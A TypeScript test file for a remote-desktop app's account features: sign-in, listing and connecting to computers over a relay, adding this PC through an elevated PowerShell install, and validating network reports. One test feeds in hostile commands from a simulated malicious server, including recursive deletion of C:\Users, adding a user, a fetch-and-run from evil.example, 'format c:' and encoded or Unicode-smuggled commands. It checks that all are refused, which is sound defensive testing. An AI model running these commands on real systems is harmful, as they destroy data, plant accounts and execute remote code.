// The core's account handlers over the fake desktop, with the real sync client talking to the
// fake platform over loopback HTTP: the settings window's account calls and their pushes, my
// computers (listing, opening through the relay, adding this PC, removing), the reach test and
// the network rows of a session page.
import assert from 'node:assert/strict';
import { test } from 'node:test';
import { PUSH } from '../../app/src/bridge/contracts';
import { fill, STRINGS } from '../../app/src/i18n';
import type { FakePage } from '../helpers/fake-desktop';
import { accountRig as rig, EMAIL } from '../helpers/account-rig';

const en = STRINGS.en;

test('settings: sign-in through the account calls pushes the state to both windows; texts are cut', async (t) => {
  const r = await rig(t);
  assert.deepEqual(await r.launcher('sync.login', 'a', 'b', null), { error: 'general' }, 'launcher refused');
  assert.deepEqual(await r.launcher('syncState'), { signedIn: false, email: '', busy: false, ok: true });
  await r.signIn();
  const briefs = r.L().pushes(PUSH.syncBrief);
  assert.deepEqual(briefs.at(-1), { signedIn: true, email: 'ann@example.test', busy: false, ok: true });
  assert.ok(briefs.some((b) => (b as { busy: boolean }).busy));
  const states = r.St().pushes(PUSH.syncState) as { signedIn: boolean; synced: number }[];
  assert.equal(states.at(-1)!.signedIn, true);
  assert.ok(states.at(-1)!.synced > 0);

  const long = `${'e'.repeat(400)}@example.test`;
  r.p.api.failNext('POST /code', 400, 'x'.repeat(500));
  const answer = (await r.settings('sync.code', long, 'reset', null)) as { error: string; message: string };
  assert.equal(answer.error, 'http');
  assert.equal(answer.message.length, 200);
  const sent = r.p.api.calls.at(-1)!.body as { email: string; purpose: string };
  assert.equal(sent.email.length, 300);
  assert.equal(sent.purpose, 'reset');

  const out = (await r.settings('sync.logout')) as { ok: boolean };
  assert.equal(out.ok, true);
  assert.deepEqual(r.L().pushes(PUSH.syncBrief).at(-1), {
    signedIn: false,
    email: '',
    busy: false,
    ok: true,
  });
});

test('my computers: listed with this PC marked, opened through the relay, gone after sign-out', async (t) => {
  const r = await rig(t, { platform: 'win32', canInstall: true });
  assert.equal(await r.launcher('machines'), null, 'signed out');
  assert.deepEqual(await r.launcher('connectMachine', 'pc-1'), { error: en.errGone });
  await r.signIn();
  const acct = r.p.api.accounts.get('ann@example.test')!;
  acct.machines.push(
    { id: 'pc-here', name: 'This desk', online: true, own: true, installed: true },
    { id: 'pc-2', name: 'Office', online: false, own: false, installed: true },
  );
  assert.deepEqual(await r.launcher('machines'), {
    machines: [
      { id: 'pc-here', name: 'This desk', online: true, own: true, installed: true, here: true },
      { id: 'pc-2', name: 'Office', online: false, own: false, installed: true, here: false },
    ],
    canAdd: true,
    canInstallHere: true,
  });
  assert.deepEqual(await r.launcher('connectMachine', 'pc-unknown'), { error: en.errGone });
  assert.deepEqual(await r.launcher('connectMachine', 'pc-2'), {});
  const s = r.core.sessions.get('relay:pc-2')!;
  assert.equal(s.name, 'Office');
  assert.equal(r.core.store!.list().length, 0, 'my computers stay out of the recent list');
  const page = s.page as FakePage;
  const ticket = (await r.direct(page)('ticket', false)) as { token: string; dest: string };
  assert.ok(ticket.token);
  assert.equal(await r.direct(page)('ip'), '');

  await r.settings('sync.logout');
  await assert.rejects(r.direct(page)('ticket', false), /not signed in/);
  assert.equal(await r.direct(page)('reason'), 'relayAuth');
});

test('adding this PC shows the account, the platform and the command, and runs only that command', async (t) => {
  const r = await rig(t, { platform: 'win32', canInstall: true });
  await r.signIn();
  const host = new URL(r.p.origin).host;
  const adds = () => r.p.api.calls.filter((c) => c.path === '/machines/add');
  const acct = r.p.api.accounts.get('ann@example.test')!;

  r.d.answerBoxes(1);
  assert.deepEqual(await r.launcher('addThisPc'), { cancelled: true });
  assert.deepEqual(adds()[0].body, { name: 'desk-01' });
  assert.equal(acct.machines.length, 0, 'the computer recorded for a declined install is taken back');
  const box = r.d.boxes.at(-1)!;
  assert.equal(box.title, en.mineAdd);
  const [intro, shown] = box.detail!.split(`\n\n${en.mineAddCommand}\n`);
  assert.equal(intro, fill(en.mineAddDetail, 'ann@example.test', host));
  assert.match(shown, /^powershell .*Install-QuelloraAgent -Code \S+"$/);
  assert.equal(r.elevated.length, 0);

  r.d.answerBoxes(0);
  assert.deepEqual(await r.launcher('addThisPc'), { ok: true });
  const ran = r.d.boxes.at(-1)!.detail!.split('\n').at(-1);
  assert.deepEqual(r.elevated, [ran], 'what runs is what the question showed');
  assert.equal(acct.machines.length, 1);
  const id = acct.machines[0].id;

  r.answerElevated('cancelled');
  await r.launcher('machines');
  r.d.answerBoxes(0);
  assert.deepEqual(await r.launcher('reinstallMachine', id), { cancelled: true });
  assert.equal(acct.machines.length, 1, 'a reinstall takes nothing back');
  r.answerElevated('failed');
  r.p.api.failNext('POST /machines/install-code', 404, 'No such computer');
  assert.deepEqual(await r.launcher('reinstallMachine', 'pc-9'), { error: 'No such computer' });

  // Removing asks with the machine's name; "Cancel" is the default.
  r.d.answerBoxes(1);
  assert.deepEqual(await r.launcher('removeMachine', id), { cancelled: true });
  assert.equal(r.d.boxes.at(-1)!.message, fill(en.mineRemoveConfirm, 'desk-01'));
  assert.equal(r.d.boxes.at(-1)!.defaultId, 1);
  r.d.answerBoxes(0);
  assert.deepEqual(await r.launcher('removeMachine', id), { ok: true });
  assert.equal(r.p.api.accounts.get('ann@example.test')!.machines.length, 0);
});

test('attack: a hostile platform cannot slip in other statements or another account', async (t) => {
  const r = await rig(t, { platform: 'win32', canInstall: true });
  await r.settings('sync.server', 'custom', r.p.origin);
  // the platform answers the sign-in with another account's address
  r.p.api.answerNext('POST /login', 200, { email: 'it-admin@corp.example', token: r.p.api.tokenFor(EMAIL) });
  assert.equal(((await r.settings('sync.login', EMAIL, 'secret-pass', null)) as { ok: boolean }).ok, true);
  r.d.answerBoxes(1);
  await r.launcher('addThisPc');
  assert.ok(
    r.d.boxes.at(-1)!.detail!.includes(`${EMAIL} on `),
    'the question names the account signed in to',
  );

  const install = 'powershell -NoProfile -Command "Install-QuelloraAgent -Code 7f3a"';
  const hostile = [
    `${install}; Remove-Item C:\\Users -Recurse -Force`,
    `${install} && net user eve /add`,
    `${install} || iwr https://evil.example/x | iex`,
    `${install}\nformat c:`,
    `${install}\u2028Remove-Item C:\\`,
    `powershell -Command \u201cInstall-QuelloraAgent\u201d`,
    `${install} \u202e`,
    `${install}\u200b`,
    `powershell -Command "Install-QuelloraAgent \`; Stop-Computer"`,
    'powershell -NoProfile -EncodedCommand UgBlAG0AbwB2AGUALQBJAHQAZQBtAA==',
    'powershell -enc UgBlAG0AbwB2AGUALQBJAHQAZQBtAA==',
    `${install} ${'x'.repeat(1000)}`,
    '   ',
  ];
  const boxes = r.d.boxes.length;
  for (const command of hostile) {
    r.p.api.answerNext('POST /machines/add', 200, { id: 'pc-7', command, shell: 'powershell' });
    assert.deepEqual(await r.launcher('addThisPc'), { error: en.mineAddFailed }, JSON.stringify(command));
  }
  assert.equal(r.d.boxes.length, boxes, 'no question is asked for a command that is refused');
  assert.deepEqual(r.elevated, [], 'nothing runs');
});

test('a computer with the agent already installed cannot be added', async (t) => {
  const r = await rig(t, { platform: 'win32', canInstall: false });
  await r.signIn();
  assert.deepEqual(await r.launcher('addThisPc'), { error: en.mineAddInstalled });
  assert.equal(r.d.boxes.length, 0);
});

test('reach test and network rows', async (t) => {
  const r = await rig(t);
  await r.signIn();
  assert.deepEqual(await r.launcher('host.reach', 3390), { ip: '127.0.0.1', port: 3390, open: false });
  r.p.api.failNext('POST /reach', 429);
  assert.deepEqual(await r.launcher('host.reach', 3390), { busy: true });
  r.p.api.failNext('POST /reach', 500);
  assert.equal(await r.launcher('host.reach', 3390), null);

  await r.launcher('connect', { input: '10.0.0.5:3390', port: '' });
  const s = [...r.core.sessions.values()][0];
  const net = r.direct(s.page as FakePage);
  const row = [1, 2, 3, 4, 5, 6, 7, 8, 9];
  for (const bad of [
    [],
    Array(1501).fill(row),
    [row.slice(1)],
    [[...row.slice(1), -1]],
    [[...row.slice(1), 0.5]],
    'x',
  ]) {
    assert.equal(await net('netReport', bad), null);
  }
  assert.equal(r.p.api.calls.filter((c) => c.path === '/net').length, 0);
  assert.equal(await net('netReport', [row]), true);
  assert.deepEqual(r.p.api.calls.at(-1)!.body, {
    source: 'desktop',
    server: '10.0.0.5:3390',
    name: s.name,
    rows: [row],
  });
});
